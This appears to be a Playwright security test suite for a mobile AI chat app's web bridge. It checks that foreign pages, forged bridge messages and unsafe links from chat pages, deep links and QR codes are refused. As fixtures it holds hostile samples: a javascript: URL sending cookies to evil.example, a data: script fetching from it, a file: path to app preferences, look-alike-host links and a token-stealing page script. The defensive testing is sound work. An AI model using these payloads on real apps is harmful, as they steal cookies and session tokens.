// The safety of what the app shows and follows. Pages: a page that is not one of our page files, or one of
// them inside a frame that is not ours, gets no start values (no token) and no answer to any bridge call,
// even when it forges the bridge's messages. Addresses: javascript:, data:, file:, intent: and look-alike
// hosts, reached through the chat page, the in-app web page, jumps, deep links and QR codes, are refused
// with their message or dropped: nothing opens, no popup, no request reaches another host.
import type { Browser, Frame, Page, Route } from '@playwright/test'
import { test, expect } from './support/audited'
import { launchWithCamera, type CameraFile } from './support/fake_camera'
import { records, startLoggedIn } from './support/image_tools'
import { APP_URL, FOREIGN_URL, mock } from './support/mock'
import { startChatUser } from './support/chat_screen'
import { deliverLink as deliver } from './support/home'

const MOBILE = '13812345642'
const OWN_CHAT = `${APP_URL}/assets/web/chat.html`
const PARAMS = '{"id":"local_5afe0001","title":"安全"}'
const EVIL = 'evil.example'

// ---- what the test watches ------------------------------------------------------------------------------

interface Watch {
  popups: string[]
  /** Requests to hosts that are neither the app's, the mock's nor the foreign fixture's. */
  outside: string[]
  /** Documents the app's own tab went to after the start. */
  appNavigations: string[]
}

const OWN_HOSTS = new Set([new URL(APP_URL).host, new URL(mock.url).host, new URL(FOREIGN_URL).host])

/** Watches the tab from here on; requests to any other host are recorded and never sent. */
async function watch(page: Page): Promise<Watch> {
  const w: Watch = { popups: [], outside: [], appNavigations: [] }
  page.context().on('page', (p) => w.popups.push(p.url()))
  page.on('framenavigated', (f) => {
    // The app's own page moves (history entries of its pages) stay on its address.
    if (f === page.mainFrame() && !f.url().startsWith(APP_URL)) w.appNavigations.push(f.url())
  })
  await page.context().route(
    (url) => (url.protocol === 'http:' || url.protocol === 'https:') && !OWN_HOSTS.has(url.host),
    (route: Route) => {
      w.outside.push(route.request().url())
      return route.abort()
    },
  )
  return w
}

function expectNothingOpened(w: Watch): void {
  expect(w.popups, 'popups').toEqual([])
  expect(w.outside, 'requests to other hosts').toEqual([])
  expect(w.appNavigations, 'the app left its page').toEqual([])
}

const routes = (page: Page) => page.evaluate(() => window.__junlanShell?.routes() ?? [])
const launches = (page: Page) =>
  page.evaluate(() => (window.__junlanHost?.calls ?? []).filter((c) => c.method === 'launch').map((c) => c.args))
const stored = (page: Page, key: string) => page.evaluate((k) => localStorage.getItem(k), key)

/** A logged-in user on the home page, with the test hooks of the shell and the embedded pages loaded. */
async function start(page: Page): Promise<{ token: string; watch: Watch }> {
  const { token } = await startChatUser(page, MOBILE)
  await page.waitForFunction(() => window.__junlanWebHost !== undefined && window.__junlanShell !== undefined)
  await page.waitForFunction(() => window.__junlanShell?.routes !== undefined)
  return { token, watch: await watch(page) }
}

async function frameOf(page: Page, match: (f: Frame) => boolean): Promise<Frame> {
  let found: Frame | undefined
  await expect.poll(() => (found = page.frames().find(match)) !== undefined, { timeout: 10_000 }).toBe(true)
  await found!.waitForLoadState('domcontentloaded')
  return found!
}

/** The chat container of the stand-in owner screen, with our fixture page started in it. */
async function openContainer(page: Page): Promise<Frame> {
  await page.evaluate((p) => window.__junlanWebHost?.open('chat', p), PARAMS)
  const iframe = page.getByTestId('ai-web-page').last().locator('iframe')
  await expect.poll(async () => (await iframe.boundingBox())?.x).toBe(0)
  const frame = (await (await iframe.elementHandle())!.contentFrame())!
  await expect(frame.locator('#start-values')).toContainText('"uid"')
  return frame
}

// ---- pages that are not ours, or not in our frame -------------------------------------------------------

interface Probe {
  /** What `window.APP_CONFIG` is in the page. */
  config: string
  bridge: string
  /** Whether the session token appears anywhere in the page's document. */
  tokenInDocument: boolean
  /** Kinds of the bridge's messages that came back after the forged ones. */
  replies: string[]
}

/**
 * Run inside a page: forges the bridge's calls and events to its parent and to the top (with no token, an
 * empty one and `stolen` when given) and reports what came back within 1.5 s.
 */
async function probe(frame: Frame, token: string, stolen?: string): Promise<Probe> {
  return frame.evaluate(
    async ([token, stolen]) => {
      const replies: string[] = []
      window.addEventListener('message', (e) => {
        const d = e.data as { __junlanWeb?: number; kind?: string } | null
        // Only what the app sends back counts (the page's own forge frame posts calls here too).
        if (d && d.__junlanWeb === 1 && (d.kind === 'reply' || d.kind === 'eventResult')) replies.push(d.kind)
      })
      // Every call the fixture page offers (all the bridge has), else the ones that would do harm.
      const offered = [...document.querySelectorAll('#calls button')].map((b) => [b.id.replace(/^call-/, '')])
      const calls = [
        ...offered,
        ['getInitHeaders'],
        ['setStorage', 'forged', '{"by":"forger"}'],
        ['setTokenExpire'],
        ['goLogin'],
      ]
      const tokens = stolen ? [undefined, '', stolen] : [undefined, '']
      for (const target of new Set([window.parent, window.top])) {
        if (!target || target === window) continue
        calls.forEach((args, i) => {
          for (const t of tokens) {
            target.postMessage({ __junlanWeb: 1, t, kind: 'call', id: 100 + i, handler: 'AIJsHandler', args }, '*')
          }
        })
        target.postMessage({ __junlanWeb: 1, t: stolen ?? '', kind: 'navigate', url: 'javascript:alert(1)' }, '*')
      }
      const bridge = (window as unknown as { junlanBridge?: { callHandler(...a: unknown[]): Promise<unknown> } })
        .junlanBridge
      if (bridge) void bridge.callHandler('AIJsHandler', 'getInitHeaders').then(() => replies.push('bridge-answer'))
      await new Promise((r) => setTimeout(r, 1500))
      return {
        config: typeof (window as unknown as { APP_CONFIG?: unknown }).APP_CONFIG,
        bridge: typeof bridge,
        tokenInDocument: document.documentElement.outerHTML.includes(token),
        replies,
      }
    },
    [token, stolen ?? ''] as const,
  )
}

/** Each call button of a fixture page is refused: the page has no bridge to call through. */
async function expectEveryCallRefused(frame: Frame): Promise<void> {
  const names = await frame.locator('#calls button').evaluateAll((bs) => bs.map((b) => b.id.replace(/^call-/, '')))
  expect(names.length).toBeGreaterThan(40)
  for (const name of names) {
    await frame.locator(`#call-${name}`).click()
    await expect(frame.locator(`#answer-${name}`), name).toHaveText('error:no bridge')
  }
}

/** The forged calls changed nothing in the app: nothing stored for the page, still logged in. */
async function expectAppUntouched(page: Page): Promise<void> {
  expect(await stored(page, 'web_forged')).toBeNull()
  expect(await stored(page, 'local_login_state')).toBe('true')
  await expect(page.locator('.van-toast').filter({ hasText: '请重新登录' })).toHaveCount(0)
  await expect(page.getByTestId('login-page')).toHaveCount(0)
}

const refused: Probe = { config: 'undefined', bridge: 'undefined', tokenInDocument: false, replies: [] }

/** A foreign page served as the given HTML, readable by the app (as a public site would allow). */
async function serveForeign(page: Page, name: string, html: string): Promise<string> {
  const url = `${FOREIGN_URL}/${name}`
  await page.route(url, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html; charset=utf-8',
      headers: { 'access-control-allow-origin': '*' },
      body: html,
    }),
  )
  return url
}

test.beforeEach(() => mock.reset())

test('a foreign page a script moved the chat container to gets no start values and no answers', async ({ page }) => {
  const { token, watch: w } = await start(page)
  const chat = await openContainer(page)
  // Our page file is fetched again once the container sees it was led away: held back here until the
  // foreign page has tried everything.
  let fetches = 0
  let release = (): void => undefined
  const held = new Promise<void>((r) => (release = r))
  await page.route(OWN_CHAT, async (route) => {
    fetches++
    await held
    await route.continue()
  })
  await chat.locator('#move-away').click()
  const foreign = await frameOf(
    page,
    (f) => f.url() === `${FOREIGN_URL}/chat.html` && f.parentFrame() === page.mainFrame(),
  )
  await expect(foreign.locator('#start-values')).toHaveText('none')
  expect(await probe(foreign, token)).toEqual(refused)
  await expectEveryCallRefused(foreign)
  await expectAppUntouched(page)
  // Then the container shows our page file again, with its start values.
  await expect.poll(() => fetches).toBe(1)
  release()
  const back = await openedAgain(page)
  await expect(back.locator('#start-values')).toContainText('"uid"')
  expect(w.popups).toEqual([])
  expect(w.appNavigations).toEqual([])
})

async function openedAgain(page: Page): Promise<Frame> {
  return frameOf(page, (f) => f.url() === 'about:srcdoc' && f.parentFrame() === page.mainFrame())
}

test('our own page file inside a foreign frame of the chat page gets no start values and no answers', async ({
  page,
}) => {
  const { token, watch: w } = await start(page)
  const chat = await openContainer(page)
  // The chat page holds a foreign frame, which holds our page file.
  const holder = `${FOREIGN_URL}/frame-own.html?own=${encodeURIComponent(OWN_CHAT)}`
  await chat.evaluate((src) => {
    const f = document.createElement('iframe')
    f.src = src
    document.body.appendChild(f)
  }, holder)
  const own = await frameOf(page, (f) => f.url() === OWN_CHAT && f.parentFrame()?.url() === holder)
  await expect(own.locator('#start-values')).toHaveText('none')
  expect(await probe(own, token)).toEqual(refused)
  await expectEveryCallRefused(own)
  await expectAppUntouched(page)
  expectNothingOpened(w)
})

test('our own page file inside a foreign page of the in-app web page gets no start values and no answers', async ({
  page,
}) => {
  const { token, watch: w } = await start(page)
  const outer = await serveForeign(
    page,
    'holds-own.html',
    `<!doctype html><title>外来网页</title><iframe id="own" src="${OWN_CHAT}" style="width:300px;height:300px"></iframe>`,
  )
  await page.evaluate((u) => window.__junlanShell?.openWebPage(u), outer)
  await expect(page.getByTestId('web-page')).toBeVisible()
  const own = await frameOf(page, (f) => f.url() === OWN_CHAT)
  await expect(own.locator('#start-values')).toHaveText('none')
  expect(await probe(own, token)).toEqual(refused)
  await expectEveryCallRefused(own)
  await expectAppUntouched(page)
  expectNothingOpened(w)
})

test('a foreign page of the in-app web page that steals its frame token still gets no answers', async ({ page }) => {
  const { token, watch: w } = await start(page)
  // Every message the app's frame script posts is an object that gets its token assigned: a setter on
  // Object.prototype catches it; a title change makes the script post.
  const thief = await serveForeign(
    page,
    'thief.html',
    `<!doctype html><title>窃取</title><script>
      Object.defineProperty(Object.prototype, 't', { set(v) { window.stolen = v }, configurable: true })
      setTimeout(function () { document.title = '窃取到了' }, 50)
    </script>`,
  )
  await page.evaluate((u) => window.__junlanShell?.openWebPage(u), thief)
  await expect(page.getByTestId('web-page')).toBeVisible()
  const frame = await frameOf(page, (f) => f.url() === 'about:srcdoc' && f.parentFrame() === page.mainFrame())
  await expect
    .poll(() => frame.evaluate(() => String((window as unknown as { stolen?: unknown }).stolen ?? '')))
    .toMatch(/^[0-9a-f]{32}$/)
  const stolen = await frame.evaluate(() => String((window as unknown as { stolen: unknown }).stolen))
  expect(await probe(frame, token, stolen)).toEqual(refused)
  await expectAppUntouched(page)
  expectNothingOpened(w)
})

// ---- addresses that must never open --------------------------------------------------------------------

const UNSAFE: { name: string; url: string }[] = [
  { name: 'javascript:', url: `javascript:fetch('https://${EVIL}/x?'+document.cookie)` },
  { name: 'data:', url: `data:text/html,<script>fetch('https://${EVIL}/d')</script>` },
  { name: 'file:', url: 'file:///data/data/com.junlan.ai/shared_prefs/FlutterSharedPreferences.xml' },
  { name: 'intent:', url: `intent://${EVIL}/#Intent;scheme=https;package=com.evil.app;end` },
]

/** Follows `url` from inside a page the way a page can: a tapped link, and window.open. */
async function follow(frame: Frame, url: string): Promise<void> {
  await frame.evaluate((u) => {
    const a = document.createElement('a')
    a.href = u
    a.textContent = 'unsafe'
    document.body.appendChild(a)
    a.click()
    a.remove()
    window.open(u)
  }, url)
}

test('links and window.open of a chat page to unsafe addresses go nowhere', async ({ page }) => {
  const { watch: w } = await start(page)
  const chat = await openContainer(page)
  for (const u of UNSAFE) await follow(chat, u.url)
  await page.waitForTimeout(800)
  expect(await routes(page)).toEqual(['/', '/AiWebHostTestPage'])
  expect(await launches(page)).toEqual([])
  // The container still shows our page, which still has its bridge.
  await expect(chat.locator('#start-values')).toContainText('"uid"')
  expectNothingOpened(w)
  // The same two ways do lead to a web page, each opening one.
  await follow(chat, `${FOREIGN_URL}/chat.html`)
  await expect.poll(() => routes(page)).toEqual(['/', '/AiWebHostTestPage', '/WebPage', '/WebPage'])
})

test('links and window.open of a page in the in-app web page to unsafe addresses go nowhere', async ({ page }) => {
  const { watch: w } = await start(page)
  await page.evaluate((u) => window.__junlanShell?.openWebPage(u), `${FOREIGN_URL}/chat.html`)
  await expect(page.getByTestId('web-page')).toBeVisible()
  const web = await frameOf(page, (f) => f.url() === 'about:srcdoc' && f.parentFrame() === page.mainFrame())
  await expect(web.locator('#start-values')).toHaveText('none')
  for (const u of UNSAFE) await follow(web, u.url)
  await page.waitForTimeout(800)
  expect(await routes(page)).toEqual(['/', '/WebPage'])
  expect(await launches(page)).toEqual([])
  await expect(page.locator('.van-toast:visible')).toHaveCount(0)
  expectNothingOpened(w)
  // A scheme the phone knows is handed over the same way.
  await follow(web, 'tel:10086')
  await expect.poll(() => launches(page)).toContainEqual({ url: 'tel:10086' })
})

test('jumps to unsafe addresses from a chat page are refused: nothing opens, inside or outside', async ({ page }) => {
  const { watch: w } = await start(page)
  const chat = await openContainer(page)
  const call = (...args: unknown[]) =>
    chat.evaluate(
      (a) => (window as unknown as { fixtureCall(...x: unknown[]): Promise<unknown> }).fixtureCall(...a),
      args,
    )
  for (const u of UNSAFE) {
    for (const type of [2, 3]) {
      expect(await call('jumpConfig', JSON.stringify({ type, link: u.url })), `${u.name} type ${type}`).toBe(false)
    }
    expect(await call('navigateTo', 'toAppWeb', JSON.stringify({ url: u.url })), `${u.name} toAppWeb`).toBe(false)
    expect(await call('navigateTo', 'toExternalWeb', JSON.stringify({ url: u.url })), `${u.name} toExternalWeb`).toBe(
      false,
    )
  }
  await page.waitForTimeout(500)
  expect(await routes(page)).toEqual(['/', '/AiWebHostTestPage'])
  expect(await launches(page)).toEqual([])
  expectNothingOpened(w)
  // A web address is taken by the same call.
  expect(await call('jumpConfig', JSON.stringify({ type: 2, link: `${FOREIGN_URL}/chat.html` }))).toBe(true)
  await expect.poll(() => routes(page)).toEqual(['/', '/AiWebHostTestPage', '/WebPage'])
})

test('deep links of other schemes and look-alike hosts are ignored; our own link still works', async ({ page }) => {
  const { watch: w } = await start(page)
  const share = new URL(mock.url)
  const path = '/app/knowledge/share?knowledgeId=kb-open'
  const links: { name: string; link: string }[] = [
    { name: 'javascript:', link: 'javascript://knowledge/share?knowledgeId=kb-open%0Aalert(1)' },
    { name: 'data:', link: 'data:text/html,korvane://knowledge/share?knowledgeId=kb-open' },
    { name: 'file:', link: `file://${share.host}${path}` },
    { name: 'intent:', link: 'intent://knowledge/share?knowledgeId=kb-open#Intent;scheme=korvane;end' },
    { name: 'a look-alike scheme', link: 'korvane-evil://knowledge/share?knowledgeId=kb-open' },
    { name: 'our host under another', link: `http://${share.hostname}.${EVIL}:${share.port}${path}` },
    { name: 'our host in the path of another', link: `https://${EVIL}/${share.host}${path}` },
    { name: 'our host as a user name', link: `https://${share.host}@${EVIL}${path}` },
  ]
  await mock.clearLog()
  for (const l of links) await deliver(page, l.link)
  // Each link is handled 2 s after it arrives.
  await page.waitForTimeout(2600)
  expect(await mock.log({ path: '/ai-search/app/sharedKnowledgeApi/' })).toEqual([])
  expect(await mock.log({ path: '/ai-search/app/agentApi/' })).toEqual([])
  expect(await routes(page)).toEqual(['/'])
  await expect(page.locator('.van-toast:visible')).toHaveCount(0)
  expectNothingOpened(w)

  // The app was listening all along: our own link is followed.
  await deliver(page, `korvane://knowledge/share?knowledgeId=kb-open`)
  await mock.waitForRequest('/ai-search/app/sharedKnowledgeApi/v1/detail', { timeout: 5000 })
})

test.describe('QR codes of other schemes or hosts that carry the projector path are refused', () => {
  let browser: Browser | null = null
  test.afterEach(async () => {
    await browser?.close()
    browser = null
  })
  const codes: CameraFile[] = ['unsafeJavascript', 'unsafeData', 'unsafeFile', 'unsafeIntent', 'unsafeHost']
  for (const code of codes) {
    test(code, async () => {
      const launched = await launchWithCamera(code, ['camera'])
      browser = launched.browser
      const page = launched.page
      await startLoggedIn(page)
      const w = await watch(page)
      await page.evaluate(() => window.__junlanImageTools?.openQrScanner())
      await expect(page.getByTestId('qr-scanner-video')).toBeVisible()
      await expect(page.locator('.van-toast').filter({ hasText: '请扫描钧澜投影创建智能体二维码' })).toBeVisible({
        timeout: 15_000,
      })
      await expect(page.getByTestId('qr-scanner-page')).toBeVisible()
      expect((await records(page)).find((r) => r.tool === 'qr')).toBeUndefined()
      expect(await launches(page)).toEqual([])
      expectNothingOpened(w)
    })
  }
})
